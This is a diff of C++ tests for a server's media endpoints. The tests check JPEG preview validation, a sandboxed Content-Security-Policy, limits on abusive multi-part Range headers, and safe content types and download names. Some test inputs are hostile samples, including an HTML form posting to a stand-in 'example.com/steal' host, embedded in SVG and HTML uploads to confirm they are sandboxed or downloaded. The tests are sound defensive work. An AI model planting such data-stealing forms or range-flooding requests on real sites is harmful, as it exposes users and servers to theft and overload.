@@ -6,6 +6,7 @@
 #include <utime.h>
 
 #include <chrono>
+#include <functional>
 #include <filesystem>
 #include <thread>
 
@@ -117,6 +118,10 @@ TEST_F(MediaRoutes, ThumbnailsHaveTheirOwnLimit) {
        "The preview is too large"},
       {"unknown attachment", "/api/media/" + std::string(64, '0') + ".mp4/thumb", jpeg, 400, "no such attachment"},
       {"bad id", "/api/media/x.mp4/thumb", jpeg, 400, "bad attachment id"},
+      {"JPEG signature and zeros", "/api/media/" + id + "/thumb", std::string("\xFF\xD8\xFF", 3) + std::string(200, '\0'),
+       400, "the preview is not a valid JPEG"},
+      {"the first 20 bytes of a JPEG", "/api/media/" + id + "/thumb", jpeg.substr(0, 20), 400,
+       "the preview is not a valid JPEG"},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
@@ -143,7 +148,7 @@ TEST_F(MediaRoutes, ServesTheFileWithItsHeaders) {
   EXPECT_EQ(r->get_header_value("Content-Type"), "application/pdf");
   EXPECT_EQ(r->get_header_value("X-Content-Type-Options"), "nosniff");
   EXPECT_EQ(r->get_header_value("Content-Security-Policy"),
-            "default-src 'none'; img-src 'self'; media-src 'self'; style-src 'unsafe-inline'");
+            "default-src 'none'; img-src 'self'; media-src 'self'; style-src 'unsafe-inline'; sandbox");
   EXPECT_EQ(r->get_header_value_count("Content-Security-Policy"), 1u);
   EXPECT_FALSE(r->get_header_value("Last-Modified").empty());
   EXPECT_EQ(r->get_header_value("Accept-Ranges"), "bytes");
@@ -222,6 +227,150 @@ TEST_F(MediaRoutes, AnswersRangesAndConditionalRequests) {
   EXPECT_EQ(multi->get_header_value("Content-Type").rfind("multipart/byteranges; boundary=", 0), 0u);
   EXPECT_NE(multi->body.find("Content-Range: bytes 0-1/19\r\n\r\n%P\r\n"), std::string::npos) << multi->body;
   EXPECT_NE(multi->body.find("Content-Range: bytes 17-18/19\r\n\r\n89\r\n"), std::string::npos) << multi->body;
+}
+
+// The parts of a multipart/byteranges answer, in the order they came.
+struct Part {
+  std::string contentRange, data;
+};
+std::vector<Part> byteRangeParts(const httplib::Response& r) {
+  std::vector<Part> out;
+  std::string type = r.get_header_value("Content-Type");
+  auto at = type.find("boundary=");
+  if (at == std::string::npos) return out;
+  std::string delim = "--" + type.substr(at + 9);
+  size_t pos = 0;
+  while ((pos = r.body.find(delim, pos)) != std::string::npos) {
+    pos += delim.size();
+    if (r.body.compare(pos, 2, "--") == 0) break;
+    size_t head = r.body.find("\r\n\r\n", pos);
+    if (head == std::string::npos) break;
+    std::string headers = r.body.substr(pos, head - pos);
+    auto cr = headers.find("Content-Range: ");
+    size_t next = r.body.find("\r\n" + delim, head + 4);
+    if (cr == std::string::npos || next == std::string::npos) break;
+    out.push_back({headers.substr(cr + 15, headers.find("\r\n", cr) - cr - 15), r.body.substr(head + 4, next - head - 4)});
+    pos = next;
+  }
+  return out;
+}
+
+std::string rangeList(int n, const std::function<std::string(int)>& part) {
+  std::string out = "bytes=";
+  for (int i = 0; i < n; ++i) out += (i ? "," : "") + part(i);
+  return out;
+}
+
+TEST_F(MediaRoutes, BoundsWhatOneRangeHeaderCanAsk) {
+  std::string doc(65536, '\0');
+  for (size_t i = 0; i < doc.size(); ++i) doc[i] = char('a' + i % 23);
+  auto up = upload(doc, {{"X-File-Name", "big.txt"}});
+  ASSERT_EQ(up->status, 200);
+  std::string path = "/api/media/" + body(up)["id"].get<std::string>();
+  auto span = [](int a, int b) { return std::to_string(a) + "-" + std::to_string(b); };
+
+  struct Case {
+    const char* name;
+    std::string range;
+    int status;
+    std::vector<std::pair<int, int>> parts;  // 206: the parts answered, in order
+  } cases[] = {
+      {"300 parts of the whole file", rangeList(300, [](int) { return "0-"; }), 200, {}},
+      {"parts adding up to more than the file", "bytes=0-40000,30000-", 200, {}},
+      {"500 one-byte parts", rangeList(500, [&](int i) { return span(2 * i, 2 * i); }), 200, {}},
+      {"seventeen parts", rangeList(17, [&](int i) { return span(i * 100, i * 100 + 9); }), 200, {}},
+      {"overlapping parts merge", "bytes=0-9,5-14", 206, {{0, 14}}},
+      {"adjacent parts merge", "bytes=10-19,20-29", 206, {{10, 29}}},
+      {"a suffix inside an earlier part", "bytes=65000-,-10", 206, {{65000, 65535}}},
+      {"parts come in file order", "bytes=100-109,0-9", 206, {{0, 9}, {100, 109}}},
+      {"sixteen parts", rangeList(16, [&](int i) { return span(i * 100, i * 100 + 9); }), 206, [&] {
+         std::vector<std::pair<int, int>> p;
+         for (int i = 0; i < 16; ++i) p.push_back({i * 100, i * 100 + 9});
+         return p;
+       }()},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    auto r = get(path, {{"Range", c.range}});
+    ASSERT_TRUE(r);
+    ASSERT_EQ(r->status, c.status);
+    EXPECT_EQ(r->get_header_value("Content-Length"), std::to_string(r->body.size()));
+    if (c.status == 200) {
+      EXPECT_TRUE(r->body == doc);
+      EXPECT_EQ(r->get_header_value("Content-Range"), "");
+      continue;
+    }
+    auto want = [&](const std::pair<int, int>& p) {
+      return std::pair{"bytes " + span(p.first, p.second) + "/65536", doc.substr(p.first, p.second - p.first + 1)};
+    };
+    if (c.parts.size() == 1) {
+      EXPECT_EQ(std::pair(r->get_header_value("Content-Range"), r->body), want(c.parts[0]));
+      continue;
+    }
+    auto got = byteRangeParts(*r);
+    ASSERT_EQ(got.size(), c.parts.size()) << r->body.substr(0, 400);
+    for (size_t i = 0; i < got.size(); ++i) EXPECT_EQ(std::pair(got[i].contentRange, got[i].data), want(c.parts[i]));
+  }
+
+  // A HEAD with the same header announces what a GET would send, and sends nothing.
+  auto head = server.client()->Head(path.c_str(), {{"Range", "bytes=0-9,100-109"}});
+  ASSERT_TRUE(head);
+  EXPECT_EQ(head->status, 206);
+  EXPECT_EQ(head->body, "");
+  auto multi = get(path, {{"Range", "bytes=0-9,100-109"}});
+  EXPECT_EQ(head->get_header_value("Content-Length"), std::to_string(multi->body.size()));
+}
+
+TEST_F(MediaRoutes, ServesOnlyPicturesAndSoundsInlineAndNeverAsAPage) {
+  const std::string form =
+      "<form action=\"https://example.com/steal\" method=\"post\"><input name=\"x\"></form>";
+  struct Case {
+    const char* name;
+    std::string bytes, fileName, type, disposition;
+  } cases[] = {
+      {"JPEG", makeJPEG(5, 5), "p.jpg", "image/jpeg", ""},
+      {"PNG", makePNG(4, 4), "p.png", "image/png", ""},
+      {"video", fixture("plain.mp4"), "clip.mp4", "video/mp4", ""},
+      {"audio", "ID3\x03" + std::string(64, '\0'), "a.mp3", "audio/mpeg", ""},
+      // Shown only as a picture; opened on its own it is sandboxed.
+      {"SVG", "<svg xmlns=\"http://www.w3.org/2000/svg\"><foreignObject>" + form + "</foreignObject></svg>", "x.svg",
+       "image/svg+xml", ""},
+      {"web page", "<!doctype html><html><body>" + form + "</body></html>", "page.html", "text/html; charset=utf-8",
+       "attachment; filename=\"file.html\""},
+      {"XML", "<?xml version=\"1.0\"?><x/>", "a.xml", "text/xml; charset=utf-8", "attachment; filename=\"file.xml\""},
+      {"PDF", "%PDF-1.4 x", "price.pdf", "application/pdf", "attachment; filename=\"file.pdf\""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    auto up = upload(c.bytes, {{"X-File-Name", c.fileName}});
+    ASSERT_EQ(up->status, 200) << up->body;
+    auto r = get("/api/media/" + body(up)["id"].get<std::string>());
+    ASSERT_TRUE(r);
+    EXPECT_EQ(r->status, 200);
+    EXPECT_EQ(r->get_header_value("Content-Type"), c.type);
+    EXPECT_EQ(r->get_header_value("Content-Disposition"), c.disposition);
+    EXPECT_EQ(r->get_header_value("X-Content-Type-Options"), "nosniff");
+    EXPECT_EQ(r->get_header_value("Content-Security-Policy"),
+              "default-src 'none'; img-src 'self'; media-src 'self'; style-src 'unsafe-inline'; sandbox");
+  }
+}
+
+TEST_F(MediaRoutes, DownloadsCarryTheNameTheyWereSavedUnder) {
+  auto up = upload("%PDF-1.4 y", {{"X-File-Name", "x.pdf"}});
+  std::string id = body(up)["id"];
+  auto saveAs = [&](const std::string& tplName, const std::string& fileName) {
+    json tpl = {{"name", tplName}, {"body", "Hi"},
+                {"media", {{"id", id}, {"name", fileName}, {"kind", "document"}, {"mime", "application/pdf"}}}};
+    auto saved = server.post("/api/templates", tpl.dump());
+    ASSERT_EQ(saved->status, 200) << saved->body;
+  };
+  auto disposition = [&] { return get("/api/media/" + id)->get_header_value("Content-Disposition"); };
+  EXPECT_EQ(disposition(), "attachment; filename=\"file.pdf\"");
+  saveAs("Old", "Old list.pdf");
+  // The test client decodes percent escapes in header values, so the encoded
+  // form of other names is checked where it is made.
+  saveAs("New", "C:\\Users\\me\\Price list.pdf");
+  EXPECT_EQ(disposition(), "attachment; filename=\"Price list.pdf\"");
 }
 
 TEST(MediaStartup, CreatesTheFolderAndCleansUpOldFilesInTheBackground) {
